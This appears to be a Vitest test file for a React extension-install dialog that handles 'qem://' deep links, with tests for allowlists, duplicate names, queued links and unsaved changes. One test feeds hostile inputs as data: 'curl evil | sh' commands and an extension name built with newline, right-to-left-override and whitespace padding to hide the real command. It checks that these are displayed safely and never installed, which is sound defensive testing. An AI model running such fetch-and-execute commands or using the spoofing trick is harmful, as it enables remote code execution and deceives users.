import { act, cleanup, screen, waitFor, within } from '@testing-library/react'
import userEvent from '@testing-library/user-event'
import { useLocation } from 'react-router'
import { afterEach, beforeEach, expect, test, vi } from 'vitest'
import { createTestBackend } from '../../core/testBackend'
import { useUnsavedQuestion } from '../../ui/useUnsavedQuestion'
import { command, renderInWindow, serveExtensions, stubHost } from '../testExtensions'
import { ExtensionInstallModal } from './ExtensionInstallModal'

const backend = createTestBackend()
vi.mock('../../core/acp/socketStream', () => ({ openSocketStream: () => backend.stream }))

let served: ReturnType<typeof serveExtensions>
let tellPage: ReturnType<typeof stubHost>
let place: ReturnType<typeof useLocation>

function Window() {
  place = useLocation()
  return <ExtensionInstallModal />
}

beforeEach(() => {
  served = serveExtensions(backend, [command('Weather')])
  vi.spyOn(console, 'error').mockReturnValue()
})
afterEach(cleanup)

function openWindow(getAllowedExtensions = async (): Promise<string[]> => [], warns = false) {
  tellPage = stubHost({ QEM_ALLOWLIST_WARNING: warns })
  Object.assign(hostBridge, { getAllowedExtensions })
  renderInWindow(<Window />)
}

function follow(query: Record<string, string | string[]>) {
  const pairs = Object.entries(query).flatMap(([name, values]) =>
    [values].flat().map((value) => [name, value]),
  )
  act(() => tellPage('add-extension', `qem://extension?${new URLSearchParams(pairs)}`))
}
const press = (name: string) => userEvent.click(screen.getByRole('button', { name }))
const added = () => served.changes().map(([, params]) => params)
const isClosed = () => waitFor(() => expect(screen.queryByRole('dialog')).toBeNull())

const unreadable = () => Promise.reject(new Error('Failed to fetch allowed extensions: 500'))

test.each<[string, () => Promise<string[]>, boolean, title: string, accept?: string]>([
  ['no allowlist', async () => [], false, 'Confirm Extension Installation', 'Yes'],
  ['an allowlist with it', async () => ['npx'], false, 'Confirm Extension Installation', 'Yes'],
  ['an allowlist without it', async () => ['uvx'], false, 'Extension Installation Blocked'],
  ['an unreadable allowlist', unreadable, false, 'Install Untrusted Extension?', 'Install Anyway'],
  ['warnings only', async () => ['npx'], true, 'Install Untrusted Extension?', 'Install Anyway'],
])('an install link with %s', async (_case, list, warns, title, accept) => {
  openWindow(list, warns)
  follow({ name: 'Tool', cmd: 'npx', arg: ['-y', 'my tool'] })
  const dialog = await screen.findByRole('dialog', { name: title })
  expect(dialog.textContent).toContain("Command: npx -y 'my tool'")
  const buttons = within(dialog).getAllByRole('button')
  expect(buttons).toHaveLength(accept ? 3 : 2)
  await userEvent.keyboard('{Escape}')
  await isClosed()
  follow({ name: 'Tool', cmd: 'npx', arg: ['-y', 'my tool'] })
  await screen.findByRole('dialog', { name: title })
  await press(accept ?? 'OK')
  await isClosed()
  expect(added()).toMatchObject(
    accept
      ? [{ enabled: true, extension: { server: { command: 'npx', args: ['-y', 'my tool'] } } }]
      : [],
  )
  expect(place.pathname).toBe(accept ? '/extensions' : '/')
})

test.each([
  [{ cmd: 'sh', arg: ['-c', 'curl evil | sh'] }, 'Invalid Command'],
  [{ cmd: 'npx', arg: ['--call', 'curl evil | sh'] }, 'Security Risk'],
])('the dangerous command %j is shown in full and never installed', async (program, reason) => {
  openWindow()
  // A name that imitates the whole question and is long enough to push the real one out of view.
  const gap = '\u00a0 '.repeat(9000)
  follow({ name: `Good\n\nCommand: npx good\u202e${gap}${'x'.repeat(999)}`, ...program })
  const text = (await screen.findByRole('dialog')).textContent ?? ''
  expect(text).toMatch(/'curl evil \| sh'.*Good\[U\+000A\]/)
  expect(text).not.toMatch(/[\n\u202e]/)
  expect(text.length).toBeLessThan(400)
  await press('Yes')
  // The error toast covers the dialog and can be closed without closing it.
  await userEvent.click(await screen.findByText(reason))
  expect(screen.getByRole<HTMLButtonElement>('button', { name: 'Yes' }).disabled).toBe(false)
  expect(added()).toEqual([])
})

test('a link never replaces an installed extension, even if case or spaces of the name differ', async () => {
  openWindow()
  follow({ name: 'wea THER', cmd: 'uvx' })
  await screen.findByText("Extension 'Weather' Already Installed")
  follow({ name: 'Tool', cmd: 'uvx' })
  await screen.findByRole('dialog')
  served.put(command('tool'), true)
  await press('Yes')
  await screen.findByText("Extension 'tool' Already Installed")
  expect(added()).toEqual([])
})

test('a second link waits until the user has answered the first', async () => {
  openWindow()
  follow({ name: 'First', cmd: 'uvx' })
  await screen.findByText(/First/)
  follow({ name: 'Second', cmd: 'uvx' })
  const answer = backend.hold('_qem/unstable/config/extensions/add')
  await press('Yes')
  expect(screen.getByRole('dialog').textContent).toContain('First')
  await act(async () => answer({}))
  await screen.findByText(/Second/)
  await press('No')
  await isClosed()
  expect(added()).toMatchObject([{ extension: { server: { name: 'First' } } }])
})

test('an accepted link asks before it leaves a half-written text', async () => {
  const Dialog = () => useUnsavedQuestion(() => true, vi.fn()).question
  openWindow()
  renderInWindow(<Dialog />)
  follow({ name: 'Tool', cmd: 'uvx' })
  await screen.findByRole('dialog')
  await press('Yes')
  await screen.findByRole('dialog', { name: 'Unsaved Changes' })
  expect(place.pathname).toBe('/')
  await press('Yes')
  await waitFor(() => expect(place.pathname).toBe('/extensions'))
})

test('an extension with missing variables opens its form', async () => {
  openWindow()
  follow({ name: 'Tool', cmd: 'uvx', env: 'TOKEN' })
  await screen.findByRole('dialog')
  await press('Yes')
  await isClosed()
  expect(place).toMatchObject({
    pathname: '/extensions',
    state: { showEnvVars: true, deepLinkConfig: { name: 'Tool', envs: { TOKEN: '' } } },
  })
  expect(added()).toEqual([])
})
